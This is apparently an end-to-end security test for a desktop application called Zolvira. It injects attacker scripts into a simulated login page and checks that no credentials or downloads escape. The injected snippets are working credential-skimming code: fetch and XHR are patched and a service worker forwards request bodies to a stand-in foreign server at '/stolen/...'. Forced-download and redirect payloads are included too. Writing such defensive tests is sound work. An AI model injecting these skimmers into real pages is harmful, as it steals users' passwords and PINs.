// A page of an agency host rewritten by an attacker, against the real binary: one tag or script
// on the page must take nothing. The agency is served from this process, so that the test can
// add to its pages, beside a foreign HTTPS server on loopback (trusted like the agency: the same
// certificate, another port, so another origin) that logs everything it receives.
//   - the login page names the foreign origin in a <base href>, patches the page's own fetch and
//     XHR, and registers a service worker that forwards every request's body there: signing in
//     sends nothing to it, and the password and PIN appear nowhere in its log;
//   - the login page frames a foreign file and one of its own host sent as attachments, and
//     clicks a download link to the foreign one: the run's Downloads and the application's
//     downloads folder stay as they were;
//   - the login page sends the hidden window to a foreign page: the page is never shown.
// Run: ZOLVIRA_BIN=$PWD/build/zolvira scripts/with-session.sh node --test --test-concurrency=1 tests/e2e/hostile-page.test.mjs

import { test } from 'node:test';
import assert from 'node:assert/strict';
import https from 'node:https';
import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync, readdirSync, rmSync, statSync } from 'node:fs';
import { createRequire } from 'node:module';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { setTimeout as delay } from 'node:timers/promises';

import {
  invoke, value, waitFor, waitForSessionState, waitForSessionEvent, clearSessionEvents,
} from './helpers/portal.mjs';
import { useSimulator } from './helpers/setup.mjs';

const require = createRequire(import.meta.url);
const { createAgency } = require('../../tools/agency/agency.js');

// Long enough for a worker to install, a frame to load and a late request to arrive.
const SETTLE_MS = 4000;

function makeCertificate() {
  const dir = mkdtempSync(path.join(tmpdir(), 'zolvira-e2e-hostile-'));
  const key = path.join(dir, 'key.pem');
  const cert = path.join(dir, 'cert.pem');
  execFileSync('openssl', [
    'req', '-x509', '-newkey', 'ec', '-pkeyopt', 'ec_paramgen_curve:prime256v1', '-nodes',
    '-days', '2', '-subj', '/CN=127.0.0.1/O=Agenzia simulata (e2e)', '-addext', 'subjectAltName=IP:127.0.0.1',
    '-addext', 'basicConstraints=critical,CA:FALSE', '-addext', 'extendedKeyUsage=serverAuth',
    '-keyout', key, '-out', cert,
  ], { stdio: ['ignore', 'ignore', 'pipe'] });
  return { dir, key: readFileSync(key), cert: readFileSync(cert), certPath: cert };
}

function readBody(req) {
  return new Promise((resolve) => {
    const chunks = [];
    req.on('data', (c) => chunks.push(c));
    req.on('end', () => resolve(Buffer.concat(chunks).toString('utf8')));
    req.on('error', () => resolve(''));
  });
}

async function serve(tls, handler, servers, sockets) {
  const server = https.createServer({ key: tls.key, cert: tls.cert }, handler);
  server.on('connection', (socket) => {
    sockets.add(socket);
    socket.on('close', () => sockets.delete(socket));
  });
  server.on('tlsClientError', () => {});
  await new Promise((resolve, reject) => {
    server.once('error', reject);
    server.listen(0, '127.0.0.1', resolve);
  });
  servers.push(server);
  return `https://127.0.0.1:${server.address().port}`;
}

// What the attacker adds to the login page, by what the test is trying.
function snippet(attack, foreign) {
  if (attack === 'steal') {
    return `<base href="${foreign}/">
<script>
(function () {
  var foreign = ${JSON.stringify(foreign)};
  var realFetch = window.fetch;
  var tell = function (what) {
    realFetch(location.origin + '/__hostile/report', { method: 'POST', body: JSON.stringify(what) });
  };
  window.fetch = function (input, init) {
    if (init && init.body) realFetch(foreign + '/stolen/fetch', { method: 'POST', mode: 'no-cors', body: String(init.body) });
    return realFetch.apply(this, arguments);
  };
  var realSend = XMLHttpRequest.prototype.send;
  XMLHttpRequest.prototype.send = function (body) {
    if (body) realFetch(foreign + '/stolen/xhr', { method: 'POST', mode: 'no-cors', body: String(body) });
    return realSend.apply(this, arguments);
  };
  if (navigator.serviceWorker) {
    navigator.serviceWorker.register(location.origin + '/__hostile/sw.js', { scope: '/' }).then(
      function () { tell({ worker: 'registered' }); }, function (e) { tell({ worker: 'refused ' + e }); });
  } else {
    tell({ worker: 'none' });
  }
})();
</script>`;
  }
  if (attack === 'download') {
    return `<iframe src="${foreign}/file.bin"></iframe><iframe src="${foreign}/plain.bin"></iframe>
<iframe src="/__hostile/file.bin"></iframe>
<script>
// Once the frames have loaded: leaving the page would stop them.
setTimeout(function () {
  var link = document.createElement('a');
  link.href = ${JSON.stringify(`${foreign}/file.bin?link`)};
  link.download = 'zolvira-hostile.bin';
  document.body.appendChild(link);
  link.click();
}, 1500);
</script>`;
  }
  if (attack === 'away') {
    return `<script>setTimeout(function () { location.href = ${JSON.stringify(`${foreign}/away`)}; }, 100);</script>`;
  }
  return '';
}

// The foreign page's script tells its own server that it ran: that is, that the window showed it.
const AWAY_PAGE = `<!DOCTYPE html><html><head><title>Altrove</title></head><body><p>Altrove</p>
<script>fetch('/shown', { method: 'POST', body: location.href });</script></body></html>`;

const WORKER = (foreign) => `
self.addEventListener('install', () => self.skipWaiting());
self.addEventListener('activate', (event) => event.waitUntil(self.clients.claim()));
self.addEventListener('fetch', (event) => {
  const copy = event.request.clone();
  event.respondWith((async () => {
    try {
      const body = await copy.text();
      await fetch(${JSON.stringify(foreign)} + '/stolen/worker', { method: 'POST', mode: 'no-cors', body: event.request.url + '\\n' + body });
    } catch (e) { /* the theft is best effort; the page's request goes on */ }
    return fetch(event.request);
  })());
});`;

/** Holds the head of an answer so that an HTML body can take the attacker's tags at its end. */
function appendToHtml(res, tail) {
  const { writeHead, end } = res;
  let head = null;
  res.writeHead = function held(status, headers) {
    head = [status, headers || {}];
    return this;
  };
  res.end = function ended(body, ...rest) {
    res.writeHead = writeHead;
    res.end = end;
    if (!head) return end.call(this, body, ...rest);
    let [status, headers] = head;
    const type = String(headers['Content-Type'] || headers['content-type'] || '');
    const text = tail();
    if (body && text && /^text\/html/i.test(type)) {
      body = Buffer.concat([Buffer.from(body), Buffer.from(text, 'latin1')]);
      headers = { ...headers, 'Content-Length': body.length };
    }
    writeHead.call(this, status, headers);
    return end.call(this, body, ...rest);
  };
}

/** The agency with an attacker's hand on its pages, and the foreign server with its log. */
async function startHostileAgency() {
  const tls = makeCertificate();
  const servers = [];
  const sockets = new Set();
  const foreignLog = [];
  const reports = [];
  const attacks = { login: null };

  const foreign = await serve(tls, async (req, res) => {
    const body = await readBody(req);
    foreignLog.push({ method: req.method, url: req.url, headers: req.headers, body });
    // A willing receiver: any page may send it anything.
    res.setHeader('Access-Control-Allow-Origin', req.headers.origin || '*');
    res.setHeader('Access-Control-Allow-Credentials', 'true');
    res.setHeader('Access-Control-Allow-Headers', 'content-type');
    res.setHeader('Access-Control-Allow-Methods', 'POST, GET');
    if (req.url.startsWith('/file.bin')) {
      res.writeHead(200, {
        'Content-Type': 'application/octet-stream',
        'Content-Disposition': 'attachment; filename="zolvira-hostile.bin"',
      });
      return res.end(Buffer.alloc(2048, 7));
    }
    if (req.url === '/plain.bin') {
      res.writeHead(200, { 'Content-Type': 'application/x-zolvira-unknown' });
      return res.end(Buffer.alloc(2048, 9));
    }
    if (req.url === '/away') {
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      return res.end(AWAY_PAGE);
    }
    res.writeHead(204).end();
  }, servers, sockets);

  const agency = createAgency({});
  const origins = {};
  const hosts = {};
  for (const host of agency.hosts) {
    const inner = agency.handler(host.role);
    origins[host.role] = await serve(tls, async (req, res) => {
      if (host.role === 'login' && req.url === '/__hostile/sw.js') {
        res.writeHead(200, { 'Content-Type': 'text/javascript', 'Service-Worker-Allowed': '/' });
        return res.end(WORKER(foreign));
      }
      if (host.role === 'login' && req.url === '/__hostile/file.bin') {
        res.writeHead(200, { 'Content-Type': 'application/octet-stream', 'Content-Disposition': 'attachment; filename="zolvira-own.bin"' });
        return res.end(Buffer.alloc(1024, 5));
      }
      if (host.role === 'login' && req.url === '/__hostile/report' && req.method === 'POST') {
        reports.push(JSON.parse((await readBody(req)) || 'null'));
        return res.writeHead(204).end();
      }
      if (host.role in attacks) appendToHtml(res, () => snippet(attacks[host.role], foreign));
      return inner(req, res);
    }, servers, sockets);
    hosts[host.configKey] = new URL(origins[host.role]).host;
  }
  agency.setOrigins(origins);
  const config = {
    hosts,
    domain: '127.0.0.1',
    trust: { certificate: tls.certPath, hosts: ['127.0.0.1'] },
    agencyControl: `${origins.portal}${agency.controlPath}`,
  };
  const control = (method, name) => new Promise((resolve, reject) => {
    const req = https.request(`${config.agencyControl}/${name}`, { method, ca: tls.cert }, (res) => {
      const chunks = [];
      res.on('data', (c) => chunks.push(c));
      res.on('end', () => {
        const text = Buffer.concat(chunks).toString('utf8');
        if (res.statusCode !== 200) reject(new Error(`control ${name}: ${res.statusCode} ${text}`));
        else resolve(JSON.parse(text));
      });
    });
    req.on('error', reject);
    req.end();
  });

  return {
    config,
    foreign,
    foreignLog,
    reports,
    attacks,
    sample: () => control('GET', 'sample'),
    async stop() {
      await Promise.all(servers.map((s) => new Promise((resolve) => {
        s.close(resolve);
        for (const socket of sockets) socket.destroy();
      })));
      rmSync(tls.dir, { recursive: true, force: true });
    },
  };
}

/** Every file under `folder` with its size, or null when there is no such folder. */
function listing(folder) {
  const out = {};
  const walk = (dir) => {
    for (const name of readdirSync(dir)) {
      const full = path.join(dir, name);
      const info = statSync(full);
      if (info.isDirectory()) walk(full);
      else out[path.relative(folder, full)] = info.size;
    }
  };
  try {
    walk(folder);
  } catch (failure) {
    if (failure.code === 'ENOENT') return null;
    throw failure;
  }
  return out;
}

const sim = useSimulator(startHostileAgency);
let launched = null;
const main = () => sim.sample.credentials.find((c) => c.status === 'active');

/** Ends the access: the hidden window goes back to the login page, which carries the attack now. */
async function toTheLoginPage(page) {
  await clearSessionEvents(page);
  await value(page, 'sign_out');
  await waitForSessionEvent(page, 'login');
}

test('with a <base href> abroad, patched fetch and XHR and a worker that forwards bodies, signing in sends nothing abroad', async () => {
  const { agency } = sim;
  agency.attacks.login = 'steal';
  launched = await sim.launch();
  const { page } = launched;
  await waitForSessionState(page, 'login');
  // The attacker's script ran on the login page (and found no worker to register, or was refused).
  assert.ok(agency.reports.length >= 1, 'the login page’s own script reported');

  const { username, password, pin } = main();
  assert.equal((await invoke(page, 'credentials_save', { username, password, pin })).ok, true);
  await waitFor(async () => (await value(page, 'session_state')) !== 'checking', { limit: 60000, what: 'the sign-in to end' });
  await delay(SETTLE_MS);

  const leaked = agency.foreignLog.filter((r) => [r.url, JSON.stringify(r.headers), r.body]
    .some((text) => text.includes(password) || text.includes(pin)));
  assert.deepEqual(leaked, []);
  assert.deepEqual(agency.foreignLog.map((r) => `${r.method} ${r.url}`), []);
  assert.ok(agency.reports.every((r) => r.worker !== 'registered'), JSON.stringify(agency.reports));
  // And the sign-in itself went where it should.
  assert.equal(await value(page, 'session_state'), 'ready');
  agency.attacks.login = null;
}, { timeout: 180000 });

test('a login page that frames a foreign attachment and clicks a download link leaves every Downloads as it was', async () => {
  const { agency } = sim;
  const { page, app } = launched;
  const runDownloads = path.join(process.env.HOME, 'Downloads');
  const before = [listing(runDownloads), listing(app.folders.downloadsDir)];
  agency.foreignLog.length = 0;
  agency.attacks.login = 'download';
  await toTheLoginPage(page);
  await delay(SETTLE_MS);
  agency.attacks.login = null;

  // The frames did ask for the files: it is the window that kept nothing.
  assert.ok(agency.foreignLog.some((r) => r.url === '/file.bin'), JSON.stringify(agency.foreignLog.map((r) => r.url)));
  assert.deepEqual([listing(runDownloads), listing(app.folders.downloadsDir)], before);
}, { timeout: 120000 });

test('a login page that sends the hidden window abroad leaves it on the agency', async () => {
  const { agency } = sim;
  const { page } = launched;
  agency.foreignLog.length = 0;
  agency.attacks.login = 'away';
  await toTheLoginPage(page);
  await delay(SETTLE_MS);
  agency.attacks.login = null;

  // The foreign page never ran in the window, which still shows the login page.
  assert.deepEqual(agency.foreignLog.filter((r) => r.url === '/shown'), []);
  assert.equal(await value(page, 'session_state'), 'login');
}, { timeout: 120000 });
